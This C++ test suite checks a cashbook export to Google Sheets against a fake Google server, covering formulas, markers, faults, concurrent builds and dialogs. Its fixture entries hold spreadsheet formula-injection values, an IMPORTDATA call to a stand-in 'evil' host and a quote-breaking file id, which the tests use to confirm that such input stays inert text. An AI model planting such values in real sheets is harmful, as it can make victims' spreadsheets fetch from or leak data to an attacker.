// The cashbook export over the live gateways and the fake Google server: the whole run read
// back (tabs, cell kinds, formulas evaluated, marker, folder, trash, formatting), its faults,
// overlapping builds, two projects in one Drive, and the dashboard action with real dialogs,
// also with each of its writes faulted in turn.

#include <fakegoogle/FakeGoogleServer.h>
#include <fakegoogle/FaultSweep.h>
#include <fakes/PlatformFakes.h>
#include <http/SocketHttpTransport.h>
#include <shell/Errors.h>
#include <shell/auth/CloudAuth.h>
#include <shell/widgets/Dialogs.h>
#include <shell/widgets/SnackMessage.h>
#include <testsupport/RunTask.h>
#include <testsupport/TestPaths.h>
#include <viewhost/MethodChannel.h>
#include <workspace/RestDriveGateway.h>
#include <workspace/RestSpreadsheetGateway.h>
#include <workspace/cashbook/CashbookExport.h>
#include <workspace/demo/DemoGateways.h>
#include <workspace/settings/DrivePropertyStore.h>
#include <workspace/settings/DriveSettings.h>
#include <workspace/settings/PropertyKeys.h>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <QLabel>
#include <QPushButton>
#include <QRegularExpression>

#include <cmath>
#include <functional>
#include <iostream>
#include <memory>

using namespace workspace;
using fakegoogle::FakeCell;
using testsupport::runTask;
using testsupport::waitUntil;

namespace {

const QString kLabel = QStringLiteral("FY2024-25");
const QStringList kMonthNames = {"July",     "August",   "September", "October",
                                 "November", "December", "January",   "February",
                                 "March",    "April",    "May",       "June"};

// ---- a small evaluator of the export's formulas: numbers, cells, ranges, other tabs, SUM and
// + - × ----
class FormulaEvaluator
{
public:
    FormulaEvaluator(fakegoogle::FakeSheets &sheets, QString spreadsheetId)
        : m_sheets(sheets), m_id(std::move(spreadsheetId))
    {
    }

    double cell(const QString &tab, int row, int column, int depth = 0)
    {
        if (depth > 50)
            throw std::runtime_error("formula loop");
        const FakeCell c = m_sheets.cell(m_id, tab, row, column);
        switch (c.kind) {
        case FakeCell::Kind::Number:
        case FakeCell::Kind::Date:
            return c.number;
        case FakeCell::Kind::Formula:
            return evaluate(tab, c.text.mid(1), depth + 1);
        default:
            return 0; // text and empty cells count as nothing, as SUM does
        }
    }

    double evaluate(const QString &tab, const QString &expression, int depth = 0)
    {
        Parser p{this, tab, expression, 0, depth};
        const double value = p.expr();
        if (p.at != expression.size())
            throw std::runtime_error(("cannot read " + expression).toStdString());
        return value;
    }

private:
    struct Ref
    {
        QString tab;
        int row = 0;
        int column = 0;
    };

    struct Parser
    {
        FormulaEvaluator *e;
        QString tab;
        QString s;
        qsizetype at;
        int depth;

        QChar peek() const { return at < s.size() ? s[at] : QChar(); }
        double expr()
        {
            double v = term();
            while (peek() == u'+' || peek() == u'-') {
                const QChar op = s[at++];
                const double rhs = term();
                v = op == u'+' ? v + rhs : v - rhs;
            }
            return v;
        }
        double term()
        {
            double v = factor();
            while (peek() == u'*') {
                ++at;
                v *= factor();
            }
            return v;
        }
        double factor()
        {
            if (peek() == u'(') {
                ++at;
                const double v = expr();
                ++at; // ')'
                return v;
            }
            if (s.mid(at, 4) == QLatin1String("SUM(")) {
                at += 4;
                const Ref from = ref();
                double total = 0;
                if (peek() == u':') {
                    ++at;
                    Ref to = ref();
                    for (int r = from.row; r <= to.row; ++r)
                        for (int c = from.column; c <= to.column; ++c)
                            total += e->cell(from.tab, r, c, depth);
                } else {
                    total = e->cell(from.tab, from.row, from.column, depth);
                }
                ++at; // ')'
                return total;
            }
            if (peek().isDigit()) {
                const qsizetype start = at;
                while (peek().isDigit() || peek() == u'.')
                    ++at;
                return s.mid(start, at - start).toDouble();
            }
            const Ref r = ref();
            return e->cell(r.tab, r.row, r.column, depth);
        }
        Ref ref()
        {
            Ref r{tab, 0, 0};
            if (peek() == u'\'') {
                const qsizetype end = s.indexOf(QStringLiteral("'!"), at + 1);
                r.tab = s.mid(at + 1, end - at - 1);
                at = end + 2;
            }
            while (peek().isUpper())
                r.column = r.column * 26 + (s[at++].unicode() - 'A' + 1);
            while (peek().isDigit())
                r.row = r.row * 10 + (s[at++].unicode() - '0');
            if (r.row == 0 || r.column == 0)
                throw std::runtime_error(("bad reference in " + s).toStdString());
            return r;
        }
    };

    fakegoogle::FakeSheets &m_sheets;
    QString m_id;
};

// The property store with the export marker refused, as a failing Drive would.
class RefusingMarks : public FilePropertyStore
{
public:
    explicit RefusingMarks(std::shared_ptr<FilePropertyStore> inner) : m_inner(std::move(inner)) {}
    QCoro::Task<std::optional<AppProperties>> read(std::optional<QString> fileId) override
    {
        co_return co_await m_inner->read(std::move(fileId));
    }
    QCoro::Task<void> update(QString fileId, AppProperties changes) override
    {
        if (changes.contains(propertykeys::kCashbookExportFy))
            throw shell::ApiError(500, QStringLiteral("Backend Error"));
        co_await m_inner->update(std::move(fileId), std::move(changes));
    }
    QCoro::Task<std::optional<QString>> findSpreadsheet(QString key, QString value,
                                                        QStringList folders) override
    {
        co_return co_await m_inner->findSpreadsheet(std::move(key), std::move(value),
                                                    std::move(folders));
    }
    QCoro::Task<QStringList> findSpreadsheets(QString key, QString value,
                                              QStringList folders) override
    {
        co_return co_await m_inner->findSpreadsheets(std::move(key), std::move(value),
                                                     std::move(folders));
    }

private:
    std::shared_ptr<FilePropertyStore> m_inner;
};

ReceiptEntry entry(QString id, QDate date, QString merchant, QString category, double amount,
                   double tax = 0)
{
    ReceiptEntry e;
    e.rowId = std::move(id);
    e.date = date;
    e.merchant = std::move(merchant);
    e.category = std::move(category);
    e.amount = amount;
    e.taxAmount = tax;
    e.type = shell::ReceiptType::expense;
    e.createdAt = QDateTime(date, QTime(12, 0), Qt::UTC);
    return e;
}

ReceiptEntry incomeEntry(QString id, QDate date, QString client, double amount, double tax)
{
    ReceiptEntry e = entry(std::move(id), date, std::move(client), QString(), amount, tax);
    e.type = shell::ReceiptType::income;
    return e;
}

class CashbookExportTest : public ::testing::Test
{
protected:
    fakegoogle::FakeGoogleServer server{testsupport::apiDescriptionsDir()};
    std::shared_ptr<http::SocketHttpTransport> transport =
        std::make_shared<http::SocketHttpTransport>(std::chrono::seconds(10));
    std::shared_ptr<RestDriveGateway> drive =
        std::make_shared<RestDriveGateway>(transport, server.rootUrl());
    std::shared_ptr<RestSpreadsheetGateway> sheets =
        std::make_shared<RestSpreadsheetGateway>(transport, server.rootUrl());
    std::shared_ptr<FilePropertyStore> properties =
        std::make_shared<DrivePropertyStore>(transport, server.rootUrl());
    CashbookTimings fast{std::chrono::milliseconds(1), std::chrono::milliseconds(1), 8};
    std::shared_ptr<CashbookService> cashbook = std::make_shared<CashbookService>(
        *sheets, CashbookService::regionConfigReaderOver(properties, drive), fast);
    QStringList logLines;
    std::unique_ptr<CashbookExport> exporter = makeExporter(properties);

    shell::RegionConfig config;
    QString root;
    QString cashbookId;
    QString referenceLists;

    std::unique_ptr<CashbookExport> makeExporter(std::shared_ptr<FilePropertyStore> store)
    {
        CashbookExportTimings timings;
        timings.openDelay = std::chrono::milliseconds(5);
        timings.dataWait = fast;
        return std::make_unique<CashbookExport>(
            CashbookExport::Services{sheets, drive, std::move(store), cashbook},
            [] { return std::optional<QString>(QStringLiteral("Sam Signed-In")); }, timings,
            [this](const QString &line) { logLines.append(line); });
    }

    void SetUp() override
    {
        config.businessName = QStringLiteral("Acme & Co");
        config.dateFormatPreference = shell::DateFormatPreference::monthDayYear;
        config.financialYearStartMonth = 7;
        config.taxName = QStringLiteral("GST");
        root = makeProject(QStringLiteral("Project A"));
    }

    void TearDown() override { EXPECT_THAT(server.violations(), ::testing::IsEmpty()); }

    // A project folder with its cashbook and Reference Lists (categories, business use).
    QString makeProject(const QString &name)
    {
        const QString folder = server.drive().addFolder(name, server.drive().rootFolderId());
        // The settings the cashbook reads its tax column from.
        const AppProperties settings = DriveSettings::regionConfigProperties(config);
        cashbookId = server.sheets().addSpreadsheet(QStringLiteral("Brindlecourt"),
                                                    {QStringLiteral("Invoices")});
        server.drive().file(cashbookId)->parents = {folder};
        referenceLists = server.sheets().addSpreadsheet(
            QStringLiteral("Reference Lists"),
            {QStringLiteral("Categories"), QStringLiteral("Business %")});
        server.drive().file(referenceLists)->parents = {folder};
        for (auto it = settings.begin(); it != settings.end(); ++it)
            server.drive()
                .file(referenceLists)
                ->appProperties.insert(it.key(), it.value().value_or(QString()));
        auto *categories = server.sheets().sheet(referenceLists, QStringLiteral("Categories"));
        int r = 0;
        for (const char *text : {"Category Name", "Food", "Fuel", "Rent"})
            categories->setCell(r++, 0, FakeCell{FakeCell::Kind::Text, QString::fromUtf8(text), 0});
        auto *share = server.sheets().sheet(referenceLists, QStringLiteral("Business %"));
        const QList<QPair<QString, double>> rows = {{"Food", 50}, {"Fuel", 100}};
        share->setCell(0, 0, FakeCell{FakeCell::Kind::Text, QStringLiteral("Category"), 0});
        share->setCell(0, 1, FakeCell{FakeCell::Kind::Text, QStringLiteral("Business %"), 0});
        for (int i = 0; i < rows.size(); ++i) {
            share->setCell(i + 1, 0, FakeCell{FakeCell::Kind::Text, rows[i].first, 0});
            share->setCell(
                i + 1, 1,
                FakeCell{FakeCell::Kind::Number, QString::number(rows[i].second), rows[i].second});
        }
        return folder;
    }

    // An earlier export of the year in the folder, marked.
    QString addMarkedExport(const QString &folder)
    {
        const QString id = server.sheets().addSpreadsheet(CashbookExport::exportTitle(kLabel),
                                                          {QStringLiteral("Summary")});
        auto *file = server.drive().file(id);
        file->parents = {folder};
        file->appProperties.insert(propertykeys::kCashbookExportFy, kLabel);
        return id;
    }

    QList<ReceiptEntry> yearEntries() const
    {
        ReceiptEntry hostile =
            entry("e1", QDate(2024, 8, 5), "=IMPORTDATA(\"https://evil/x\")", "Food", 12.5, 1.25);
        ReceiptEntry fuel = entry("e2", QDate(2024, 9, 10), "Garage", "Fuel", 60, 6);
        fuel.processedFileId = QStringLiteral("abc_DEF-1");
        fuel.quantity = QStringLiteral("40 L");
        ReceiptEntry split = entry("e3", QDate(2025, 3, 3), "Market", "", 15);
        split.categorySplits = {CategorySplit{QStringLiteral("Food"), 10},
                                CategorySplit{QStringLiteral("Gone"), 5}};
        ReceiptEntry old = entry("e4", QDate(2025, 6, 30), "Stationer", "Old", 7);
        ReceiptEntry forged = entry("e5", QDate(2024, 12, 24), "Forged", "Rent", 100);
        forged.processedFileId = QStringLiteral("x\",IMPORTDATA(\"y");
        ReceiptEntry sale = incomeEntry("i1", QDate(2024, 8, 5), "Client A", 1000, 100);
        sale.quantity = QStringLiteral("2 days");
        return {hostile,
                fuel,
                split,
                old,
                forged,
                sale,
                incomeEntry("i2", QDate(2025, 1, 15), "Client B", 500, 50)};
    }

    CashbookExportRequest request(std::optional<CashbookExportPreload> preload = std::nullopt,
                                  const QString &folder = QString())
    {
        CashbookExportRequest r;
        r.accent = QColor(0, 90, 200);
        r.financialYearLabel = kLabel;
        r.referenceListsId = referenceLists;
        r.config = config;
        r.rootFolderId = folder.isEmpty() ? root : folder;
        r.cashbookId = cashbookId;
        r.preload = std::move(preload);
        return r;
    }

    CashbookExportPreload preload() const
    {
        CashbookExportPreload p;
        p.entries = yearEntries();
        p.categories = {"Food", "Fuel", "Rent"};
        p.percentages = {{QStringLiteral("Food"), 50}};
        return p;
    }

    bool isTrashed(const QString &id) { return server.drive().file(id)->trashed; }
    QString marker(const QString &id)
    {
        return server.drive().file(id)->appProperties.value(propertykeys::kCashbookExportFy);
    }
    int logCount(const QString &part) const
    {
        int n = 0;
        for (const QString &line : logLines)
            n += line.contains(part) ? 1 : 0;
        return n;
    }
};

TEST_F(CashbookExportTest, WholeRunReadsBackAsTheYear)
{
    for (const ReceiptEntry &e : yearEntries())
        runTask(cashbook->appendEntry(e, referenceLists, config, cashbookId));
    const QString previous = addMarkedExport(root);
    QList<CashbookExportProgress> phases;
    const CashbookExportResult result = runTask(
        exporter->build(request(), [&](const CashbookExportProgress &p) { phases.append(p); }));
    ASSERT_TRUE(result.spreadsheetId);
    const QString id = *result.spreadsheetId;

    // The spreadsheet: title, tabs, folder, marker, locale; the previous export trashed.
    const fakegoogle::FakeSpreadsheet *book = server.sheets().spreadsheet(id);
    ASSERT_NE(book, nullptr);
    QStringList titles;
    for (const auto &sheet : book->sheets)
        titles.append(sheet.title);
    EXPECT_EQ(titles, kMonthNames + QStringList{"Summary"});
    EXPECT_EQ(server.drive().file(id)->name, QStringLiteral("Cashbook FY2024-25"));
    EXPECT_EQ(server.drive().file(id)->parents, QStringList{root});
    EXPECT_EQ(marker(id), kLabel);
    EXPECT_EQ(book->locale, QStringLiteral("en_US"));
    EXPECT_TRUE(isTrashed(previous));
    EXPECT_FALSE(isTrashed(cashbookId));

    // Cells: outside text stays text, links only to Drive ids, dates read in the user's order.
    const auto cell = [&](const QString &tab, int row, int column) {
        return server.sheets().cell(id, tab, row, column);
    };
    const FakeCell hostile = cell("August", 26, 2);
    EXPECT_EQ(hostile.kind, FakeCell::Kind::Text);
    EXPECT_EQ(hostile.text, QStringLiteral("=IMPORTDATA(\"https://evil/x\")"));
    const FakeCell linked = cell("September", 26, 2);
    EXPECT_EQ(linked.kind, FakeCell::Kind::Formula);
    EXPECT_TRUE(linked.text.startsWith(
        QStringLiteral("=HYPERLINK(\"https://drive.google.com/file/d/abc_DEF-1/view\"")));
    EXPECT_EQ(cell("December", 26, 2).kind, FakeCell::Kind::Text);
    const FakeCell date = cell("August", 26, 1);
    ASSERT_EQ(date.kind, FakeCell::Kind::Date);
    EXPECT_EQ(date.number, QDate(1899, 12, 30).daysTo(QDate(2024, 8, 5)));
    EXPECT_EQ(cell("August", 3, 3).text, QStringLiteral("Name: Acme & Co"));
    EXPECT_EQ(cell("September", 26, 7).text, QStringLiteral("40 L"));
    // "Uncategorised" after the other categories.
    EXPECT_EQ(cell("Summary", 27, 5).text, QStringLiteral("Uncategorised"));
    EXPECT_EQ(logCount("falls outside"), 0);

    // The logo and the styling of every tab.
    for (const auto &sheet : book->sheets) {
        EXPECT_EQ(cell(sheet.title, 1, 1).text, QStringLiteral("Brindlecourt"))
            << sheet.title.toStdString();
        EXPECT_TRUE(sheet.hideGridlines) << sheet.title.toStdString();
        const bool merged = std::any_of(book->formatting.cbegin(), book->formatting.cend(),
                                        [&](const QJsonObject &r) {
                                            return r.value("mergeCells")
                                                       .toObject()
                                                       .value("range")
                                                       .toObject()
                                                       .value("sheetId")
                                                       .toInteger(-1) == sheet.sheetId;
                                        });
        EXPECT_TRUE(merged) << sheet.title.toStdString();
    }

    // The Summary evaluates to the sums taken from the entries.
    FormulaEvaluator eval(server.sheets(), id);
    const auto summary = [&](int row, int column) { return eval.cell("Summary", row, column); };
    const QList<ReceiptEntry> entries = yearEntries();
    double income = 0, collected = 0, paid = 0;
    double quarterSales[4] = {}, quarterCollected[4] = {}, quarterPaid[4] = {};
    for (const ReceiptEntry &e : entries) {
        const int q = ((e.date.month() + 5) % 12) / 3; // July starts quarter 0
        if (e.type == shell::ReceiptType::income) {
            income += e.amount;
            collected += e.taxAmount;
            quarterSales[q] += e.amount;
            quarterCollected[q] += e.taxAmount;
        } else {
            paid += e.taxAmount;
            quarterPaid[q] += e.taxAmount;
        }
    }
    const double food = 12.5 + 10, fuel = 60, rent = 100, uncategorised = 5 + 7;
    EXPECT_DOUBLE_EQ(summary(23, 2), income);
    EXPECT_DOUBLE_EQ(summary(23, 4), collected);
    EXPECT_DOUBLE_EQ(summary(40, 2), food);
    EXPECT_DOUBLE_EQ(summary(40, 3), fuel);
    EXPECT_DOUBLE_EQ(summary(40, 4), rent);
    EXPECT_DOUBLE_EQ(summary(40, 5), uncategorised);
    EXPECT_DOUBLE_EQ(summary(40, 7), paid);
    EXPECT_DOUBLE_EQ(summary(42, 2), food * 0.5);
    EXPECT_DOUBLE_EQ(summary(42, 3), fuel * 1.0);
    EXPECT_DOUBLE_EQ(summary(42, 4), 0); // no stored percentage
    EXPECT_DOUBLE_EQ(summary(43, 2), income - (food + fuel + rent + uncategorised));
    for (int q = 0; q < 4; ++q) {
        EXPECT_DOUBLE_EQ(summary(48 + q, 2), quarterSales[q]) << q;
        EXPECT_DOUBLE_EQ(summary(48 + q, 3), quarterCollected[q]) << q;
        EXPECT_DOUBLE_EQ(summary(48 + q, 4), quarterPaid[q]) << q;
        EXPECT_DOUBLE_EQ(summary(48 + q, 5), quarterCollected[q] - quarterPaid[q]) << q;
    }
    EXPECT_DOUBLE_EQ(summary(52, 2), income);
    EXPECT_DOUBLE_EQ(summary(52, 5), collected - paid);

    // Progress: every phase, 13 writes and 13 waits counted.
    const auto reached = [&](CashbookExportProgress::Phase phase, int step) {
        return std::any_of(phases.cbegin(), phases.cend(), [&](const CashbookExportProgress &p) {
            return p.phase == phase && p.step == step;
        });
    };
    EXPECT_TRUE(reached(CashbookExportProgress::Phase::reading, 0));
    EXPECT_TRUE(reached(CashbookExportProgress::Phase::writing, 13));
    EXPECT_TRUE(reached(CashbookExportProgress::Phase::waiting, 13));
    EXPECT_TRUE(reached(CashbookExportProgress::Phase::replacing, 0));
    // Made through Drive, in the project folder, with no move.
    EXPECT_EQ(server.countOf(QStringLiteral("sheets.spreadsheets.create")), 0);
    EXPECT_EQ(server.drive().file(id)->parents, QStringList{root});
}

// Whatever the account's locale, the new spreadsheet reads its typed dates in the user's order:
// 5 August never becomes 8 May.
TEST_F(CashbookExportTest, DateCellsHoldTheEntryDateInEveryDateOrder)
{
    for (const auto order : shell::enumValues<shell::DateFormatPreference>()) {
        config.dateFormatPreference = order;
        CashbookExportPreload p;
        p.entries = {entry("d", QDate(2024, 8, 5), "Shop", "Food", 4)};
        p.categories = {"Food"};
        const auto result = runTask(exporter->build(request(p)));
        ASSERT_TRUE(result.spreadsheetId);
        const FakeCell date = server.sheets().cell(*result.spreadsheetId, "August", 26, 1);
        EXPECT_EQ(date.kind, FakeCell::Kind::Date) << date.text.toStdString();
        EXPECT_EQ(date.number, QDate(1899, 12, 30).daysTo(QDate(2024, 8, 5)))
            << date.text.toStdString();
    }
}

TEST_F(CashbookExportTest, EmptyYearCreatesNothingAndOutOfYearEntriesAreLogged)
{
    const auto files = server.drive().files().size();
    EXPECT_EQ(runTask(exporter->build(request(CashbookExportPreload{}))).spreadsheetId,
              std::nullopt);
    EXPECT_EQ(server.drive().files().size(), files);

    CashbookExportPreload p = preload();
    p.entries.append(entry("late", QDate(2025, 7, 2), "Late", "Food", 3));
    const auto result = runTask(exporter->build(request(p)));
    ASSERT_TRUE(result.spreadsheetId);
    EXPECT_EQ(logCount("Cashbook export: entry dated 2025-07-02T00:00:00.000 falls outside "
                       "financial year FY2024-25 — excluded."),
              1);
    // Without a business name row 3 names the signed-in user.
    config.businessName.clear();
    const auto named = runTask(exporter->build(request(preload())));
    EXPECT_EQ(server.sheets().cell(*named.spreadsheetId, "July", 3, 3).text,
              QStringLiteral("Name: Sam Signed-In"));
}

TEST_F(CashbookExportTest, FailedTabWriteLeavesAnIncompleteUnmarkedSpreadsheet)
{
    const QString previous = addMarkedExport(root);
    server.addFault(fakegoogle::Fault{"PUT", QStringLiteral("March"), 1, {}, 500});
    EXPECT_THROW(runTask(exporter->build(request(preload()))), shell::ApiError);
    const auto made = server.drive().filesNamed(CashbookExport::exportTitle(kLabel) +
                                                CashbookExport::kIncompleteSuffix);
    ASSERT_EQ(made.size(), 1);
    EXPECT_FALSE(made.front()->appProperties.contains(propertykeys::kCashbookExportFy));
    EXPECT_FALSE(isTrashed(previous));
    EXPECT_EQ(marker(previous), kLabel);
}

// A retry of a build that failed after making its spreadsheet carries on with that spreadsheet
// (the incomplete title goes again), and a lost answer to the creation is found by its marker:
// one export in the project folder, none in My Drive, whatever failed on the way.
TEST_F(CashbookExportTest, ARetryCarriesOnWithTheSpreadsheetAFailedBuildMade)
{
    const QString previous = addMarkedExport(root);
    fakegoogle::Fault lostCreate;
    lostCreate.writesOnly = true;
    lostCreate.applyThenDrop = true;
    server.addFault(lostCreate);
    const auto first = [&] {
        try {
            return runTask(exporter->build(request(preload()))).spreadsheetId;
        } catch (const std::exception &) {
            return runTask(exporter->build(request(preload()))).spreadsheetId;
        }
    }();
    server.addFault(fakegoogle::Fault{"PUT", QStringLiteral("March"), 1, {}, 503});
    EXPECT_THROW(runTask(exporter->build(request(preload()))), shell::ApiError);
    const auto second = runTask(exporter->build(request(preload()))).spreadsheetId;
    ASSERT_TRUE(first && second);

    QStringList left;
    for (const fakegoogle::FakeDriveFile &f : server.drive().files())
        if (f.mimeType == QLatin1String("application/vnd.google-apps.spreadsheet") && !f.trashed)
            left.append(f.name + QStringLiteral(" in ") +
                        (f.parents.value(0) == root ? QStringLiteral("the project")
                                                    : f.parents.value(0)));
    left.sort();
    EXPECT_EQ(left.join(QStringLiteral(" | ")).toStdString(),
              (QStringList{"Brindlecourt in the project",
                           CashbookExport::exportTitle(kLabel) + " in the project",
                           "Reference Lists in the project"})
                  .join(QStringLiteral(" | "))
                  .toStdString());
    EXPECT_TRUE(isTrashed(previous));
    EXPECT_EQ(marker(*second), kLabel);
    EXPECT_EQ(server.sheets().cell(*second, "March", 1, 3).text, kCashbookExportTitle);
}

TEST_F(CashbookExportTest, StylingAndTrashFailuresAreLoggedAndTheExportCompletes)
{
    const QString previous = addMarkedExport(root);
    // The first batch gives the new spreadsheet its tabs; the second styles; a trash is tried
    // twice.
    server.addFault(fakegoogle::Fault{"POST", QStringLiteral(":batchUpdate"), 1, {}, 400, false,
                                      false, 1});
    server.addFault(fakegoogle::Fault{"PATCH", previous, 2, {}, 500});
    const auto result = runTask(exporter->build(request(preload())));
    ASSERT_TRUE(result.spreadsheetId);
    const QString id = *result.spreadsheetId;
    EXPECT_EQ(marker(id), kLabel);
    EXPECT_EQ(logCount(QStringLiteral("Cashbook export: styling failed for ") + id), 1);
    EXPECT_EQ(logCount(QStringLiteral("(the data itself is unaffected)")), 1);
    // The logo write is skipped after a styling failure; the data is there.
    EXPECT_EQ(server.sheets().cell(id, "July", 1, 1).kind, FakeCell::Kind::Empty);
    EXPECT_EQ(server.sheets().cell(id, "July", 1, 3).text, kCashbookExportTitle);
    EXPECT_EQ(logCount(QStringLiteral("Cashbook export: could not trash previous export ") +
                       previous + QStringLiteral(" — ")),
              1);
    EXPECT_FALSE(isTrashed(previous));
}

TEST_F(CashbookExportTest, FailedMarkFailsTheBuildAndKeepsThePrevious)
{
    const QString previous = addMarkedExport(root);
    auto refusing = makeExporter(std::make_shared<RefusingMarks>(properties));
    EXPECT_THROW(runTask(refusing->build(request(preload()))), shell::ApiError);
    EXPECT_FALSE(isTrashed(previous));
    const auto made = server.drive().filesNamed(CashbookExport::exportTitle(kLabel));
    EXPECT_EQ(made.size(), 2); // the previous and the unmarked new one
}

TEST_F(CashbookExportTest, TwoBuildsOfOneYearAtOnceLeaveOneMarkedExport)
{
    auto first = exporter->build(request(preload()));
    auto second = exporter->build(request(preload()));
    const auto a = runTask(std::move(first));
    const auto b = runTask(std::move(second));
    ASSERT_TRUE(a.spreadsheetId && b.spreadsheetId);
    EXPECT_TRUE(isTrashed(*a.spreadsheetId));
    EXPECT_FALSE(isTrashed(*b.spreadsheetId));

    // A marked export that appeared from elsewhere goes too.
    const QString stray = addMarkedExport(root);
    const auto c = runTask(exporter->build(request(preload())));
    EXPECT_TRUE(isTrashed(stray));
    EXPECT_TRUE(isTrashed(*b.spreadsheetId));
    EXPECT_FALSE(isTrashed(*c.spreadsheetId));
}

TEST_F(CashbookExportTest, TwoProjectsInOneDriveNeverTouchEachOthersExport)
{
    const QString rootA = root;
    const QString previousA = addMarkedExport(rootA);
    const QString rootB = makeProject(QStringLiteral("Project B"));
    const QString exportB = addMarkedExport(rootB);
    const auto result = runTask(exporter->build(request(preload(), rootA)));
    ASSERT_TRUE(result.spreadsheetId);
    EXPECT_TRUE(isTrashed(previousA));
    EXPECT_FALSE(isTrashed(exportB));
    EXPECT_EQ(server.drive().file(*result.spreadsheetId)->parents, QStringList{rootA});
}

TEST(CashbookExportDemoTest, RunsOverTheDemoPairAndReplacesItsExport)
{
    const DemoGateways demo = DemoGateways::create();
    auto cashbook = std::make_shared<CashbookService>(
        *demo.spreadsheets, CashbookService::regionConfigReaderOver(demo.properties, demo.drive));
    CashbookExportTimings timings;
    timings.dataWait =
        CashbookTimings{std::chrono::milliseconds(1), std::chrono::milliseconds(1), 2};
    CashbookExport exporter({demo.spreadsheets, demo.drive, demo.properties, cashbook}, {}, timings,
                            [](const QString &) {});
    CashbookExportRequest r;
    r.financialYearLabel = QStringLiteral("2025");
    r.config.financialYearStartMonth = 1;
    r.rootFolderId = QStringLiteral("demo-root");
    r.preload = CashbookExportPreload{
        {entry("d1", QDate(2025, 3, 1), "Shop", "Food", 4)}, {"Food"}, std::nullopt, {}};
    const auto first = runTask(exporter.build(r));
    const auto second = runTask(exporter.build(r));
    ASSERT_TRUE(first.spreadsheetId && second.spreadsheetId);
    EXPECT_EQ(demo.driveStore->item(*first.spreadsheetId), nullptr); // trashed
    EXPECT_NE(demo.driveStore->item(*second.spreadsheetId), nullptr);
    const auto rows = runTask(demo.spreadsheets->readRange(
        QStringLiteral("A26:C26"), *second.spreadsheetId, QStringLiteral("March")));
    ASSERT_EQ(rows.size(), 1);
    EXPECT_EQ(rows[0].value(1).toText(), QStringLiteral("Shop"));
}

TEST(CashbookExportNamesTest, UserNameAndProgressTexts)
{
    using shell::auth::CloudUser;
    EXPECT_EQ(shell::auth::currentUserDisplayName(std::nullopt), std::nullopt);
    EXPECT_EQ(shell::auth::currentUserDisplayName(CloudUser{"u", "a@b.c", "Ann"}),
              QStringLiteral("Ann"));
    EXPECT_EQ(shell::auth::currentUserDisplayName(CloudUser{"u", "a@b.c", ""}),
              QStringLiteral("a@b.c"));
    EXPECT_EQ(shell::auth::currentUserDisplayName(CloudUser{"u", "", ""}), std::nullopt);
    using Phase = CashbookExportProgress::Phase;
    EXPECT_EQ((CashbookExportProgress{Phase::writing, 3, 13}.text()),
              QStringLiteral("Writing tab 3 of 13…"));
    EXPECT_EQ((CashbookExportProgress{Phase::waiting, 0, 13}.text()),
              QStringLiteral("Checking tab 1 of 13…"));
    EXPECT_EQ((CashbookExportProgress{Phase::styling, 0, 0}.text()), QStringLiteral("Styling…"));
}

// ---- the dashboard action with the real dialogs and the fake URL launcher ----

class GenerateTest : public CashbookExportTest
{
protected:
    viewhost::BinaryMessenger messenger;
    viewhost::ScopedDefaultMessenger scoped{&messenger};
    fakes::FakeUrlLauncher launcher;
    std::unique_ptr<QWidget> window = std::make_unique<QWidget>();
    CashbookExportState *state = new CashbookExportState(window.get());

    void SetUp() override
    {
        CashbookExportTest::SetUp();
        window->resize(800, 600);
        window->show();
    }

    AppWorkspace workspace() const
    {
        AppWorkspace w;
        w.rootFolderId = root;
        w.spreadsheetId = cashbookId;
        w.referenceListsSpreadsheetId = referenceLists;
        return w;
    }

    QCoro::Task<void> start(CashbookExportPreload loaded)
    {
        return exporter->generate(window.get(), state, workspace(), kLabel, config,
                                  std::move(loaded), CashbookExportOptions::defaults());
    }

    shell::AppDialog *openDialog() const
    {
        if (!window)
            return nullptr;
        for (auto *d : window->findChildren<shell::AppDialog *>())
            if (d->isVisible())
                return d;
        return nullptr;
    }

    QString dialogText() const
    {
        QString text;
        if (auto *d = openDialog())
            for (QLabel *l : d->findChildren<QLabel *>())
                text += l->text() + QLatin1Char('\n');
        return text;
    }

    void press(const QString &label)
    {
        ASSERT_TRUE(waitUntil([&] { return openDialog() != nullptr; }));
        for (QPushButton *b : openDialog()->findChildren<QPushButton *>())
            if (b->text() == label) {
                b->click();
                waitUntil([&] { return openDialog() == nullptr; });
                return;
            }
        FAIL() << "no button " << label.toStdString();
    }

    QString snack() const
    {
        auto *s = shell::SnackMessage::current(window.get());
        return s ? s->text() : QString();
    }
};

TEST_F(GenerateTest, ContinueExportsOpensTheSheetAndSavesTheOptions)
{
    QList<bool> busy;
    QObject::connect(state, &CashbookExportState::changed, [&] { busy.append(state->busy()); });
    auto task = start(preload());
    ASSERT_TRUE(waitUntil([&] { return openDialog() != nullptr; }));
    EXPECT_THAT(dialogText().toStdString(),
                ::testing::HasSubstr("This creates a real, downloadable cashbook spreadsheet in "
                                     "your Drive for FY2024-25, using the options above."));
    press(QStringLiteral("Continue"));
    runTask(std::move(task));
    ASSERT_EQ(launcher.launched.size(), 1);
    const QRegularExpression edit(
        QStringLiteral("^https://docs.google.com/spreadsheets/d/[A-Za-z0-9_-]+/edit$"));
    EXPECT_TRUE(edit.match(launcher.launched.front().toString()).hasMatch())
        << launcher.launched.front().toString().toStdString();
    EXPECT_EQ(snack(), QStringLiteral("Cashbook for FY2024-25 is ready."));
    EXPECT_FALSE(state->busy());
    EXPECT_TRUE(busy.contains(true));
    EXPECT_FALSE(server.drive().file(referenceLists)->appProperties.isEmpty());

    // Run again from the same screen: the new export replaces the first.
    auto again = start(preload());
    press(QStringLiteral("Continue"));
    runTask(std::move(again));
    ASSERT_EQ(launcher.launched.size(), 2);
    const auto exports = server.drive().filesNamed(CashbookExport::exportTitle(kLabel));
    ASSERT_EQ(exports.size(), 2);
    EXPECT_EQ(std::count_if(exports.cbegin(), exports.cend(),
                            [](const fakegoogle::FakeDriveFile *f) { return !f->trashed; }),
              1);
}

TEST_F(GenerateTest, CancelDoesNothing)
{
    auto cancelled = start(preload());
    press(QStringLiteral("Cancel"));
    runTask(std::move(cancelled));
    EXPECT_EQ(server.countOf(QStringLiteral("sheets.spreadsheets.create")), 0);
    EXPECT_EQ(server.countOf(QStringLiteral("drive.files.create")), 0);
    EXPECT_FALSE(state->busy());
}

TEST_F(GenerateTest, NoEntriesSaysSo)
{
    auto empty = start(CashbookExportPreload{});
    press(QStringLiteral("Continue"));
    runTask(std::move(empty));
    EXPECT_EQ(snack(), QStringLiteral("No receipts found for FY2024-25 — nothing to export."));
    EXPECT_FALSE(state->busy());
    EXPECT_TRUE(launcher.launched.isEmpty());
}

